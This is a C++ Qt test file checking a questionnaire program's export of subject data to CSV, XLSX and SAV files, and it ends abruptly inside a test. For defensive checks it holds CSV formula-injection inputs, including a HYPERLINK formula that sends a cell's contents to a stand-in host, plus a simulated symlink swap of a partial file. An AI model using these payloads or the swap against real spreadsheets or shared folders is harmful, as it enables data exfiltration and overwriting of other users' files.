/*
 * Tests the export of fixture subjects and administrations to CSV, XLSX and SAV files, both
 * through the Export class in this process and through the program started as a child with its
 * command-line options. Most tests make a fresh TestHome, fill it through ExportFixture, export,
 * read the file back with ExportReaders and compare it cell by cell with
 * ExportFixture::expectedRows. Before comparing, each expected cell is mapped to the way its
 * format gives it back: NUL as U+FFFD, an apostrophe before formula text, codes, reprinted
 * numbers. Other tests run Export step by step (start, writeSome until atEnd, finish) to swap the
 * partial file between steps, kill a running program or fill a tiny disk, then check the target,
 * unrelated files and leftover partials. NamedPartials, or the same variable in a child's
 * environment, switches exports to a named partial file, and run() gives every child the test home
 * as its program folder.
 */
#include "actions/Export.h"
#include "data/Database.h"
#include "export/CellText.h"
#include "export/ExportFixture.h"
#include "export/ExportReaders.h"
#include "export/XlsxWriter.h"
#include "questionnaire/Questionnaires.h"
#include "support/TestSupport.h"
#include "ui/ExportText.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QtTest>

#include <csignal>

#include <sys/mount.h>
#include <sys/stat.h>
#include <unistd.h>

using ExportFixture::expectedRows;
using ExportFixture::header;

namespace {

// Runs a whole export of the standard questionnaire to target in one call and returns true on
// success. A Failure tests true when it holds an error, so the result is its negation. When
// problem is given it receives the Failure even on success, which lets a test inspect the kind and
// messages after a false return.
bool exportTo(const QString& target, const ExportTable::Filter& filter = {},
              Failure* problem = nullptr)
{
    Export job(Questionnaires::standard());
    const Failure failed = job.run(target, filter);
    if (problem)
        *problem = failed;
    return !failed;
}

// A file that is missing or cannot be opened reads as an empty array, so a byte comparison then
// fails instead of the test stopping here.
QByteArray contents(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// The CSV file's records after its byte-order mark.
QList<QStringList> csvRecords(const QString& path)
{
    // The reader's error is only logged and the records read so far are still returned. A damaged
    // file then shows up as a mismatch in compareTables, with the reader's message beside it in
    // the log.
    QString error;
    const auto records = ExportReaders::readCsv(path, &error);
    if (!error.isEmpty())
        qWarning("%s", qPrintable(error));
    return records;
}

// How a cell comes back from each format, where the format cannot hold a text exactly.
QString withoutNul(const QString& text)
{
    // The copy is needed because replace works in place and the parameter is const; every NUL
    // becomes U+FFFD.
    QString clean = text;
    return clean.replace(QChar(0), QChar(QChar::ReplacementCharacter));
}
QString asCsv(const QString& text)
{
    // The formula test runs on the text before its NULs are replaced, so a NUL ahead of a sign
    // still counts. For "\0=2*21" this gives an apostrophe, U+FFFD, then "=2*21". Text without a
    // formula sign is changed only in its NULs.
    return withoutNul(CellText::looksLikeFormula(text) ? QLatin1Char('\'') + text : text);
}

// Takes the rows by value, applies cell to every text and returns the changed copy, so the
// caller's list stays as it was.
QList<QStringList> mapped(QList<QStringList> rows, QString (*cell)(const QString&))
{
    for (QStringList& row : rows) {
        for (QString& text : row)
            text = cell(text);
    }
    return rows;
}

// Compares cell by cell so that a failure names the cell.
void compareTables(const QList<QStringList>& actual, const QList<QStringList>& expected)
{
    // Row and cell counts are checked before any cell so that at() below stays in range. A failing
    // QCOMPARE or QFAIL here leaves only this helper, and the calling test goes on with its next
    // check.
    QCOMPARE(actual.size(), expected.size());
    for (int row = 0; row < expected.size(); ++row) {
        QCOMPARE(actual.at(row).size(), expected.at(row).size());
        for (int column = 0; column < expected.at(row).size(); ++column) {
            // The message names the column by its header, where value() gives an empty name past
            // the header's end. Both texts are cut to 80 characters so a long cell does not flood
            // the log.
            if (actual.at(row).at(column) != expected.at(row).at(column))
                QFAIL(qPrintable(QStringLiteral("row %1, column %2: got «%3», want «%4»")
                                     .arg(row)
                                     .arg(header().value(column))
                                     .arg(actual.at(row).at(column).left(80),
                                          expected.at(row).at(column).left(80))));
        }
    }
}

QStringList leftovers(const QString& folder)
{
    // Hidden and system entries are included so that dot-named partial files, FIFOs and dangling
    // links all count as leftovers; "." and ".." are not listed.
    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System |
                                  QDir::NoDotAndDotDot);
}

uint modeOf(const QString& path)
{
    // lstat reports a link itself rather than its target. The mask keeps the permission, set-id
    // and sticky bits, and 0 means the path could not be examined.
    struct stat status = {};
    return ::lstat(QFile::encodeName(path).constData(), &status) == 0 ? status.st_mode & 07777 : 0;
}

void writeFile(const QString& path, const QByteArray& bytes)
{
    // A failed open or short write is recorded as a failure of the calling test but only returns
    // from this helper.
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    QCOMPARE(file.write(bytes), bytes.size());
}

// Whether a spreadsheet would take a CSV field for a formula: it skips NUL and the other control
// characters, blanks and invisible marks, and looks at what follows.
bool runsAsFormula(const QString& field)
{
    // Passes over control characters below U+0020, DEL, any Unicode blank such as U+00A0, U+3000
    // or U+2028, and any format character such as the direction marks and U+FEFF.
    const auto skipped = [](QChar c) {
        return c.unicode() < 0x20 || c.unicode() == 0x7F || c.isSpace() ||
               c.category() == QChar::Other_Format;
    };
    const auto first = std::find_if_not(field.cbegin(), field.cend(), skipped);
    return first != field.cend() && QStringLiteral("=+-@\uFF1D\uFF0B\uFF0D\uFF20").contains(*first);
}

// What a refusal on the command line must be: one line, Persian, a dash, English.
bool isOneRefusalLine(const QString& err)
{
    // The pattern needs an Arabic-block character, then a blank, an em dash and a blank, then a
    // lowercase Latin letter, all on one line that ends in exactly one newline. A second line, a
    // missing final newline or an ASCII hyphen in place of the dash all fail. The expression is
    // static, so it is compiled once.
    static const QRegularExpression line(
        QStringLiteral("^[^\n]*[\\x{0600}-\\x{06FF}][^\n]* — [^\n]*[a-z][^\n]*\n$"));
    return line.match(err).hasMatch();
}

// The sizes of the files the process has open in folder, named there or not.
QList<qint64> sizesOpenIn(qint64 pid, const QString& folder)
{
    // canonicalFilePath resolves links in the folder's path so that it matches the absolute paths
    // that /proc shows. The trailing slash keeps a sibling folder whose name starts the same way
    // from matching.
    const QString prefix = QFileInfo(folder).canonicalFilePath() + QLatin1Char('/');
    // Each entry here is one open descriptor of the process, shown as a link to what it has open.
    const QDir descriptors(QStringLiteral("/proc/%1/fd").arg(pid));
    QList<qint64> sizes;
    for (const QString& entry :
         descriptors.entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot)) {
        const QByteArray link = QFile::encodeName(descriptors.filePath(entry));
        char target[4096] = {};
        // readlink fills at most 4095 bytes and adds no terminator, so the text is built from
        // length. A failed read gives -1 and the entry is passed over.
        const ssize_t length = ::readlink(link.constData(), target, sizeof target - 1);
        struct stat status = {};
        // stat follows the descriptor link to the open file itself, so a file with no name in the
        // folder still gives its size, and its link text still begins with the folder's path. Only
        // regular files count, which leaves out pipes and sockets.
        if (length > 0 && QFile::decodeName(QByteArray(target, length)).startsWith(prefix) &&
            ::stat(link.constData(), &status) == 0 && S_ISREG(status.st_mode))
            sizes << status.st_size;
    }
    return sizes;
}

// status is the exit code of a normal exit, or -1 when the child crashed or did not finish in
// time. out and err are the child's output streams decoded as UTF-8.
struct CommandResult
{
    int status;
    QString out;
    QString err;
};

QProcessEnvironment environmentFor(const QString& home)
{
    // Starts from the test's own environment and points the program folder at the test home, so
    // the child reads the rows this test wrote. The display variables are dropped, so the child
    // gets no display settings from the test's session.
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(QStringLiteral("SENVORA_HOME"), home);
    environment.remove(QStringLiteral("DISPLAY"));
    environment.remove(QStringLiteral("QT_QPA_PLATFORM"));
    return environment;
}

// Runs a program (the senvora executable unless told) in a folder (the working folder unless
// told) with the home as the program folder.
CommandResult run(const QString& home, const QStringList& arguments, const QString& folder = {},
                  const QString& program = QStringLiteral(SENVORA_EXECUTABLE))
{
    QProcess process;
    process.setProcessEnvironment(environmentFor(home));
    // An empty folder keeps the test's own working folder, and relative names in the arguments
    // resolve against whichever folder is used.
    if (!folder.isEmpty())
        process.setWorkingDirectory(folder);
    process.start(program, arguments);
    // Waits up to two minutes. On timeout the result carries -1 and "did not finish" as its error
    // text, which callers print when their status check fails.
    if (!process.waitForFinished(120000))
        return {-1, {}, QStringLiteral("did not finish")};
    // A crash, such as a kill by signal, gives -1 whatever exit code QProcess holds, so status > 0
    // means a normal exit with an error code.
    return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1,
            QString::fromUtf8(process.readAllStandardOutput()),
            QString::fromUtf8(process.readAllStandardError())};
}

// The program with the test's working folder, for tests that pass absolute file names.
CommandResult senvora(const QString& home, const QStringList& arguments)
{
    return run(home, arguments);
}

// Takes the way of file systems that cannot make unnamed files, while it lives.
class NamedPartials
{
  public:
    // Sets the variable only when on is true; with false the environment keeps whatever it held.
    explicit NamedPartials(bool on)
    {
        if (on)
            qputenv("SENVORA_EXPORT_NAMED_PARTIAL", "1");
    }
    // The variable is removed whether or not this object set it, so a test cannot leave named
    // partials switched on for the tests after it. Copying is deleted, so one object does one
    // unset.
    ~NamedPartials() { qunsetenv("SENVORA_EXPORT_NAMED_PARTIAL"); }
    NamedPartials(const NamedPartials&) = delete;
    NamedPartials& operator=(const NamedPartials&) = delete;
};

QStringList partialsIn(const QString& folder)
{
    // A case-sensitive substring match, so any entry with ".partial" anywhere in its name counts,
    // hidden ones included.
    return leftovers(folder).filter(QStringLiteral(".partial"));
}

} // namespace

// QtTest runs each private slot as a test, in declaration order. A slot named NAME_data fills a
// table, and NAME then runs once per row and reads that row with QFETCH.
class TestExport : public QObject
{
    Q_OBJECT

  private slots:
    void csvHoldsEveryCellExactly();
    void xlsxHoldsEveryCellWithTypes();
    void xlsxGoesOnToANextSheetWhenOneIsFull();
    void savHoldsEveryCellWithLabels();
    void filtersByGroupAndDay_data();
    void filtersByGroupAndDay();
    void wholeNumbersAreReadExactly_data();
    void wholeNumbersAreReadExactly();
    void formulaTextIsNeutralised_data();
    void formulaTextIsNeutralised();
    void csvGuardsFormulaBehindInvisibleCharacters_data();
    void csvGuardsFormulaBehindInvisibleCharacters();
    void xlsxColumnsFitTheirTexts();
    void swappedPartialCannotRedirectTheWrite_data();
    void swappedPartialCannotRedirectTheWrite();
    void nextExportRemovesOnlyOurLeftovers_data();
    void nextExportRemovesOnlyOurLeftovers();
    void killedExportLeavesNoRows_data();
    void killedExportLeavesNoRows();
    void unwritableTargetLeavesNoFile_data();
    void unwritableTargetLeavesNoFile();
    void fullDiskLeavesEarlierFileIntact_data();
    void fullDiskLeavesEarlierFileIntact();
    void commandLineExports();
    void commandLineRefuses_data();
    void commandLineRefuses();
    void commandLineExportsBesideTheCaller();
    void commandLineRefusesNonUtf8Name();
};

// Exports every row unfiltered and checks the CSV directly. It checks the bytes at both ends, then
// the header, then every cell as asCsv gives it, then the file mode 0600, and finally that no
// partial file is left beside the target.
void TestExport::csvHoldsEveryCellExactly()
{
    TestHome home;
    ExportFixture::write();
    const QString target = home.file(QStringLiteral("all.csv"));
    QVERIFY(exportTo(target));
    const QByteArray bytes = contents(target);
    // These three bytes are the UTF-8 byte-order mark, which csvRecords skips before reading
    // records.
    QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
    QVERIFY(bytes.endsWith("\r\n"));
    const QList<QStringList> records = csvRecords(target);
    QVERIFY(!records.isEmpty());
    QCOMPARE(records.constFirst(), header());
    compareTables(records.mid(1), mapped(expectedRows(), asCsv));
    struct stat status = {};
    QCOMPARE(::stat(QFile::encodeName(target).constData(), &status), 0);
    // Only the permission bits are compared, so the file-type bits of st_mode do not matter.
    QCOMPARE(status.st_mode & 0777, 0600u);
    QCOMPARE(leftovers(home.path()).filter(QStringLiteral(".partial")), QStringList());
}

// Besides the cell texts, checks the sheet's layout flags (right-to-left, frozen and bold header),
// that no cell holds a formula, and which cells are stored as numbers.
void TestExport::xlsxHoldsEveryCellWithTypes()
{
    TestHome home;
    ExportFixture::write();
    const QString target = home.file(QStringLiteral("all.xlsx"));
    QVERIFY(exportTo(target));
    QString error;
    const ExportReaders::Sheet sheet = ExportReaders::readXlsx(target, &error);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    QVERIFY(sheet.rightToLeft);
    QVERIFY(sheet.headerFrozen);
    QVERIFY(sheet.headerBold);
    QVERIFY(!sheet.hasFormula);
    QVERIFY(!sheet.cells.isEmpty());
    QCOMPARE(sheet.cells.constFirst(), header());
    const QList<QStringList> expected = mapped(expectedRows(), withoutNul);
    compareTables(sheet.cells.mid(1), expected);
    // Numbers are numbers where the text is one; every other cell is text.
    const QStringList names = header();
    for (int row = 0; row < expected.size(); ++row) {
        for (int column = 0; column < names.size(); ++column) {
            const QString& name = names.at(column);
            // The numeric columns are Sen, Administration, Answered, Score and the item columns
            // whose names start with q and have at most three characters, such as q1 or q12.
            const bool numeric =
                name == QLatin1String("Sen") || name == QLatin1String("Administration") ||
                name == QLatin1String("Answered") || name == QLatin1String("Score") ||
                (name.startsWith(QLatin1Char('q')) && name.size() <= 3);
            const QString& text = expected.at(row).at(column);
            // A cell must be a number exactly when its column is numeric and its text is a whole
            // number. So "72" under Sen is a number, while an empty Sen cell or "72" under a text
            // column is not.
            const bool isNumber = !text.isEmpty() && CellText::wholeNumber(text).has_value();
            // numbers is keyed by sheet row, where row 0 is the header, hence row + 1.
            QVERIFY2(sheet.numbers.contains({row + 1, column}) == (numeric && isNumber),
                     qPrintable(QStringLiteral("row %1 %2").arg(row).arg(name)));
        }
    }
}

// A sheet holds a limited number of rows (1,048,576 in Excel): the rows beyond go on to the next
// sheet under the same header, none lost or repeated. Shown with sheets of two rows.
void TestExport::xlsxGoesOnToANextSheetWhenOneIsFull()
{
    // Drives XlsxWriter directly, without the fixture or Export, with two rows per sheet and 5
    // rows in all. The rows gathered from the three sheets, in order, must equal the rows written:
    // none lost, none repeated.
    TestHome home;
    const QString target = home.file(QStringLiteral("sheets.xlsx"));
    const QStringList names = header();
    QList<QStringList> rows;
    for (int row = 0; row < 5; ++row) {
        QStringList cells;
        for (const QString& name : names)
            cells << QStringLiteral("%1-%2").arg(name).arg(row);
        rows << cells;
    }
    QFile file(target);
    // The test opens the file itself and hands the writer only its descriptor; the QFile stays
    // open until the test returns.
    QVERIFY(file.open(QIODevice::ReadWrite));
    XlsxWriter writer(ExportTable::columns(Questionnaires::standard()), 2);
    QVERIFY(writer.begin(file.handle(), static_cast<int>(rows.size()), {}));
    for (const QStringList& row : std::as_const(rows))
        QVERIFY(writer.write(row));
    QVERIFY(writer.end());
    QList<QStringList> read;
    for (int number = 1; number <= 3; ++number) {
        QString error;
        const ExportReaders::Sheet sheet = ExportReaders::readXlsx(target, &error, number);
        QVERIFY2(error.isEmpty(), qPrintable(error));
        QVERIFY(sheet.rightToLeft && sheet.headerFrozen && sheet.headerBold);
        QCOMPARE(sheet.columnWidths.size(), names.size());
        QCOMPARE(sheet.cells.constFirst(), names);
        // Sheets 1 and 2 hold the header and two rows each, and sheet 3 holds the header and the
        // fifth row.
        QCOMPARE(sheet.cells.size(), number < 3 ? 3 : 2);
        read += sheet.cells.mid(1);
    }
    QCOMPARE(read, rows);
}

// Reads the SAV file back both as text and as a dictionary. Before comparing, it brings both sides
// to one form: expected cells lose NULs and trailing blanks, the two coded columns become codes,
// and numbers read back are reprinted.
void TestExport::savHoldsEveryCellWithLabels()
{
    TestHome home;
    ExportFixture::write();
    const QString target = home.file(QStringLiteral("all.sav"));
    QVERIFY(exportTo(target));
    QString error;
    QList<QStringList> records = ExportReaders::readSav(target, &error);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    QVERIFY(!records.isEmpty());
    QCOMPARE(records.constFirst(), header());
    const QList<ExportReaders::SavVariable> dictionary =
        ExportReaders::savDictionary(target, &error);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    QCOMPARE(dictionary.size(), header().size());
    // Numbers come back as readstat prints them (72.000000): compare their values. SPSS
    // strings hold no NUL; gender and marital status are their codes; a number that is not one
    // is missing; strings lose their trailing blanks (SPSS pads them).
    QList<QStringList> expected = mapped(expectedRows(), withoutNul);
    for (QStringList& row : expected) {
        for (QString& text : row) {
            while (text.endsWith(QLatin1Char(' ')))
                text.chop(1);
        }
    }
    // The column right after Jens is coded together with it below.
    const int jens = static_cast<int>(header().indexOf(QStringLiteral("Jens")));
    const int sen = static_cast<int>(header().indexOf(QStringLiteral("Sen")));
    // The four words map to codes 1 and 2, and an empty answer stays empty. Any other text maps to
    // "0" through value()'s default.
    const QMap<QString, QString> codes{{QStringLiteral("مرد"), "1"},
                                       {QStringLiteral("زن"), "2"},
                                       {QStringLiteral("مجرد"), "1"},
                                       {QStringLiteral("متأهل"), "2"},
                                       {QString(), QString()}};
    for (QStringList& row : expected) {
        for (int column : {jens, jens + 1})
            row[column] = codes.value(row.at(column), QStringLiteral("0"));
        // A Sen text that is not a whole number is expected back as an empty, missing value.
        if (!CellText::wholeNumber(row.at(sen)))
            row[sen].clear();
    }
    for (QStringList& row : records) {
        for (int column = 0; column < row.size(); ++column) {
            if (dictionary.at(column).numeric && !row.at(column).isEmpty())
                row[column] = QString::number(row.at(column).toDouble());
        }
    }
    compareTables(records.mid(1), expected);
    const QString summary = ExportReaders::savSummary(target);
    QVERIFY2(summary.contains(QStringLiteral("Text encoding: UTF-8")), qPrintable(summary));
    // The dictionary: names, kinds, Persian labels, value labels.
    const QStringList numeric{"Sen", "Jens", "Taahol", "Administration", "Answered", "Score"};
    for (int column = 0; column < dictionary.size(); ++column) {
        const ExportReaders::SavVariable& variable = dictionary.at(column);
        QCOMPARE(variable.name, header().at(column));
        const bool item = variable.name.startsWith(QLatin1Char('q')) && variable.name.size() <= 3;
        QCOMPARE(variable.numeric, item || numeric.contains(variable.name));
        // Every variable label must hold at least one character of the Arabic block U+0600–U+06FF.
        QVERIFY2(
            variable.label.contains(QRegularExpression(QStringLiteral("[\\x{0600}-\\x{06FF}]"))),
            qPrintable(variable.name));
        // Each item must carry exactly two value labels, for 0 and 1.
        if (item)
            QCOMPARE(variable.valueLabels, (QMap<double, QString>{{0, QStringLiteral("خیر")},
                                                                  {1, QStringLiteral("بلی")}}));
    }
    QCOMPARE(dictionary.at(jens).valueLabels.value(1), QStringLiteral("مرد"));
    QCOMPARE(dictionary.at(jens).valueLabels.value(2), QStringLiteral("زن"));
    QCOMPARE(dictionary.at(jens + 1).valueLabels.value(1), QStringLiteral("مجرد"));
    QCOMPARE(dictionary.at(jens + 1).valueLabels.value(2), QStringLiteral("متأهل"));
    QCOMPARE(dictionary.at(0).label, QStringLiteral("کد آزمودنی"));
}

// An empty group takes every group, and an invalid QDate leaves that end of the day range open.
// Each row is compared with expectedRows for the same filter, so a filter that selects nothing
// must still give a file that holds the header.
void TestExport::filtersByGroupAndDay_data()
{
    QTest::addColumn<QString>("group");
    QTest::addColumn<QDate>("from");
    QTest::addColumn<QDate>("to");
    QTest::newRow("group A") << QStringLiteral("A") << QDate() << QDate();
    QTest::newRow("group with no administration") << QStringLiteral("G") << QDate() << QDate();
    QTest::newRow("one day") << QString() << QDate(2026, 12, 11) << QDate(2026, 12, 11);
    QTest::newRow("from a day on") << QString() << QDate(2026, 9, 22) << QDate();
    QTest::newRow("up to a day") << QString() << QDate() << QDate(2026, 6, 1);
    QTest::newRow("group and days")
        << QStringLiteral("A") << QDate(2026, 1, 5) << QDate(2026, 3, 20);
}

void TestExport::filtersByGroupAndDay()
{
    QFETCH(QString, group);
    QFETCH(QDate, from);
    QFETCH(QDate, to);
    TestHome home;
    ExportFixture::write();
    const QString target = home.file(QStringLiteral("some.csv"));
    QVERIFY(exportTo(target, {group, from, to}));
    const QList<QStringList> records = csvRecords(target);
    QVERIFY(!records.isEmpty());
    compareTables(records.mid(1), mapped(expectedRows(group, from, to), asCsv));
}

// Only a whole number as the program writes it is stored as a number (in Excel and SPSS); any
// other text stays text, so that nothing of it is lost.
void TestExport::wholeNumbersAreReadExactly_data()
{
    // Each row gives a text, whether it must read as a number, and the value to expect. The value
    // is only looked at when isNumber is true.
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("isNumber");
    QTest::addColumn<double>("value");
    QTest::newRow("0") << "0" << true << 0.0;
    QTest::newRow("72") << "72" << true << 72.0;
    QTest::newRow("-3") << "-3" << true << -3.0;
    QTest::newRow("18 digits") << "999999999999999999" << true << 999999999999999999.0;
    // The largest 64-bit signed integer is accepted and one more is refused. As doubles, both
    // sides round to the same value, so the comparison holds even though the double is not exact.
    QTest::newRow("largest") << "9223372036854775807" << true << 9223372036854775807.0;
    QTest::newRow("beyond the largest") << "9223372036854775808" << false << 0.0;
    // Each refused text breaks the plain form in one way: a sign on zero, a leading zero, a plus,
    // a blank, a fraction, no digit, or digits outside ASCII.
    QTest::newRow("-0") << "-0" << false << 0.0;
    QTest::newRow("leading 0") << "007" << false << 0.0;
    QTest::newRow("plus sign") << "+5" << false << 0.0;
    QTest::newRow("blank before") << " 5" << false << 0.0;
    QTest::newRow("blank after") << "5 " << false << 0.0;
    QTest::newRow("fraction") << "4.5" << false << 0.0;
    QTest::newRow("minus alone") << "-" << false << 0.0;
    QTest::newRow("empty") << "" << false << 0.0;
    QTest::newRow("Persian digits") << QStringLiteral("\u06F7\u06F2") << false << 0.0;
}

void TestExport::wholeNumbersAreReadExactly()
{
    QFETCH(QString, text);
    QFETCH(bool, isNumber);
    QFETCH(double, value);
    // wholeNumber gives no value for refused text and the number as a double for accepted text.
    const std::optional<double> read = CellText::wholeNumber(text);
    QCOMPARE(read.has_value(), isNumber);
    if (isNumber)
        QCOMPARE(*read, value);
}

void TestExport::formulaTextIsNeutralised_data()
{
    // The row names are the texts themselves. The first rows put a formula sign first, or behind a
    // blank, a tab, CR or NUL; the later rows carry a sign only after other text, after an
    // apostrophe, or not at all.
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("formula");
    for (const char* text : {"=1+1", "+98", "-x", "@SUM(A1)", "\t=TAB", "\r+CR", " =spaced"})
        QTest::newRow(text) << QString::fromUtf8(text) << true;
    // QString(QChar(0)) builds a string that holds a NUL, which the char* texts above cannot
    // carry.
    QTest::newRow("NUL then =") << QString(QChar(0)) + QStringLiteral("=2*21") << true;
    // What spreadsheets skip before a formula is only skipped: a tab or CR before plain text is
    // not a formula.
    for (const char* text : {"a=1", "1-2", "", "'=quoted", "\tTAB", "\rCR"})
        QTest::newRow(text) << QString::fromUtf8(text) << false;
    QTest::newRow("NUL alone") << QString(QChar(0)) << false;
}

void TestExport::formulaTextIsNeutralised()
{
    QFETCH(QString, text);
    QFETCH(bool, formula);
    // neutralised must add one apostrophe exactly when looksLikeFormula is true and leave every
    // other text unchanged: "=1+1" becomes "'=1+1", and "a=1" stays "a=1".
    QCOMPARE(CellText::looksLikeFormula(text), formula);
    QCOMPARE(CellText::neutralised(text), formula ? QLatin1Char('\'') + text : text);
}

// A text whose formula sign comes after characters that spreadsheets skip or do not show, in a
// subject's first name, read back from the CSV file's bytes: each gets its apostrophe, so that no
// spreadsheet runs it, and keeps every other character (NUL as U+FFFD).
void TestExport::csvGuardsFormulaBehindInvisibleCharacters_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("guarded");
    const QChar nul(0);
    const auto row = [](const char* name, const QString& text, bool guarded) {
        QTest::newRow(name) << text << guarded;
    };
    row("NUL then =", nul + QStringLiteral("=2*21"), true);
    row("NULs then a link",
        QString(2, nul) + QStringLiteral("=HYPERLINK(\"http://example.invalid/?c=\"&A2,\"x\")"),
        true);
    row("control character then +", QChar(1) + QStringLiteral("+1"), true);
    row("DEL then -", QChar(0x7F) + QStringLiteral("-1"), true);
    row("tab then =", QStringLiteral("\t=1+1"), true);
    row("CR LF then -", QStringLiteral("\r\n-1"), true);
    row("blank then @", QStringLiteral(" @SUM(A1)"), true);
    row("no-break space then =", QChar(0xA0) + QStringLiteral("=1"), true);
    row("ideographic space then +", QChar(0x3000) + QStringLiteral("+1"), true);
    row("right-to-left mark then =", QChar(0x200F) + QStringLiteral("=1"), true);
    // (A byte-order mark at the very start is dropped by the subject file itself.)
    row("blank, byte-order mark then =", QStringLiteral(" ") + QChar(0xFEFF) + QStringLiteral("=1"),
        true);
    row("line separator then -", QChar(0x2028) + QStringLiteral("-1"), true);
    row("NUL, mark, blank then =", nul + QString(QChar(0x200E)) + QStringLiteral(" =1"), true);
    row("full-width equals sign", QChar(0xFF1D) + QStringLiteral("1+1"), true);
    row("NUL then a name", nul + QStringLiteral("علی"), false);
    row("sign inside a name", QStringLiteral("علی=رضا"), false);
}

void TestExport::csvGuardsFormulaBehindInvisibleCharacters()
{
    // The test writes one subject, H1, with the text as its first name and one administration,
    // exports, and reads the single data row back from the CSV. The field is then checked twice:
    // against the spreadsheet rule in runsAsFormula, and against the exact expected text.
    QFETCH(QString, text);
    QFETCH(bool, guarded);
    TestHome home;
    // A store on a server cannot hold NUL, so rows whose text has one are skipped there.
    if (Database::isServer(Database::File::Subjects) && text.contains(QChar(0)))
        QSKIP("a server stores no NUL");
    ExportFixture::addPerson({{"H1", text, "x", "70", "", "", "", "1403/01/01", "10:00", "A"}});
    ExportFixture::add({"H1", 1, "2026-03-20T09:00:00+03:30", "111111111111111"});
    const QString target = home.file(QStringLiteral("hostile.csv"));
    QVERIFY(exportTo(target));
    // No NUL byte may reach the file at all, whatever the row.
    QVERIFY(!contents(target).contains('\0'));
    const QList<QStringList> records = csvRecords(target);
    // The header and the one subject's row.
    QCOMPARE(records.size(), 2);
    const QString field = records.at(1).at(1);
    // On failure the field's UTF-8 bytes are printed in hex, since most of the characters under
    // test do not show.
    QVERIFY2(!runsAsFormula(field), qPrintable(field.toUtf8().toHex(' ')));
    const QString shown = withoutNul(text);
    // A guarded field is the text with its NULs replaced and one apostrophe in front. For
    // "\0=2*21" that is an apostrophe, U+FFFD, then "=2*21".
    QCOMPARE(field, guarded ? QLatin1Char('\'') + shown : shown);
}

// Each column of the sheet is as wide as its longest text, so that no date is cut when the
// sheet is shown or printed; a very long text does not make its column wider than a page.
void TestExport::xlsxColumnsFitTheirTexts()
{
    // The width of each column must be at least its longest text (header included), with that
    // lower bound capped at 50, and never above 80. A column whose longest text has 12 characters
    // may be 12 to 80 wide; one with 300 characters may be 50 to 80.
    TestHome home;
    ExportFixture::write();
    const QString target = home.file(QStringLiteral("widths.xlsx"));
    QVERIFY(exportTo(target));
    QString error;
    const ExportReaders::Sheet sheet = ExportReaders::readXlsx(target, &error);
    QVERIFY2(error.isEmpty(), qPrintable(error));
    const QStringList names = header();
    for (int column = 0; column < names.size(); ++column) {
        qsizetype longest = 0;
        for (const QStringList& row : sheet.cells)
            longest = std::max(longest, row.value(column).size());
        const double width = sheet.columnWidths.value(column);
        QVERIFY2(width >= std::min<double>(longest, 50) && width <= 80,
                 qPrintable(QStringLiteral("%1: width %2 for %3 characters")
                                .arg(names.at(column))
                                .arg(width)
                                .arg(longest)));
    }
    // "2026-12-11T14:56:29+03:30" and the Solar Hijri day in full.
    QVERIFY(sheet.columnWidths.value(names.indexOf(QStringLiteral("AdministeredAt"))) >= 25);
    QVERIFY(sheet.columnWidths.value(names.indexOf(QStringLiteral("AdministeredDate"))) >= 10);
}

// In a folder others can write to (no sticky bit), another user replaces the file being filled
// by a link to a file of theirs to be overwritten. The export writes only through the file it
// created: the linked file keeps its bytes and mode, the export says it failed, and the earlier
// file under the target's name stays. Where the file system makes unnamed files, there is no
// name to replace while the rows are written.
void TestExport::swappedPartialCannotRedirectTheWrite_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<bool>("named");
    for (const char* name : {"out.csv", "out.xlsx", "out.sav"}) {
        QTest::newRow(qPrintable(QStringLiteral("%1, named partial").arg(name)))
            << QString::fromLatin1(name) << true;
        QTest::newRow(qPrintable(QStringLiteral("%1, unnamed file").arg(name)))
            << QString::fromLatin1(name) << false;
    }
}

// Drives Export step by step so the test can act after start and before the rows are written. With
// a named partial it replaces the partial by a link to victim.conf; without one it checks that
// only the earlier target shows in the folder.
void TestExport::swappedPartialCannotRedirectTheWrite()
{
    QFETCH(QString, name);
    QFETCH(bool, named);
    TestHome home;
    ExportFixture::write();
    const NamedPartials way(named);
    const QString shared = home.file(QStringLiteral("shared"));
    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("shared")));
    // The Qt flags 0x7777 give read, write and execute to owner, user, group and others, which
    // makes the folder writable by everyone, with no sticky bit.
    QVERIFY(QFile::setPermissions(shared, QFileDevice::Permissions(0x7777)));
    const QString victim = home.file(QStringLiteral("victim.conf"));
    writeFile(victim, "settings of another user\n");
    // These flags make mode 0644, the mode checked after the export.
    QVERIFY(QFile::setPermissions(victim, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup |
                                              QFile::ReadOther));
    const QString target = shared + QLatin1Char('/') + name;
    // This earlier file under the target's name must survive a failed export and be replaced by a
    // good one.
    writeFile(target, "earlier");
    Export job(Questionnaires::standard());
    // start, writeSome and finish each return a Failure that tests false on success. By the time
    // start returns, a named partial must already be in the folder.
    QVERIFY(!job.start(target, {}));
    const QStringList partials = partialsIn(shared);
    if (named) {
        // Exactly one partial exists after start. Removing it and linking its name to victim is
        // the swap that any user could make in a folder without the sticky bit.
        QCOMPARE(partials.size(), 1);
        const QString partial = shared + QLatin1Char('/') + partials.constFirst();
        QVERIFY(QFile::remove(partial));
        QVERIFY(QFile::link(victim, partial));
    } else {
        QCOMPARE(leftovers(shared), QStringList{name});
    }
    // writeSome(1000) moves on in steps until atEnd, and each step must succeed even after the
    // swap.
    while (!job.atEnd())
        QVERIFY(!job.writeSome(1000));
    const Failure finished = job.finish();
    // With a named partial, finish must fail after the swap. With an unnamed file nothing could be
    // swapped, so the export must succeed.
    QCOMPARE(finished.failed(), named);
    QCOMPARE(contents(victim), QByteArray("settings of another user\n"));
    QCOMPARE(modeOf(victim), 0644u);
    if (named) {
        QCOMPARE(finished.kind, Failure::Kind::Unwritten);
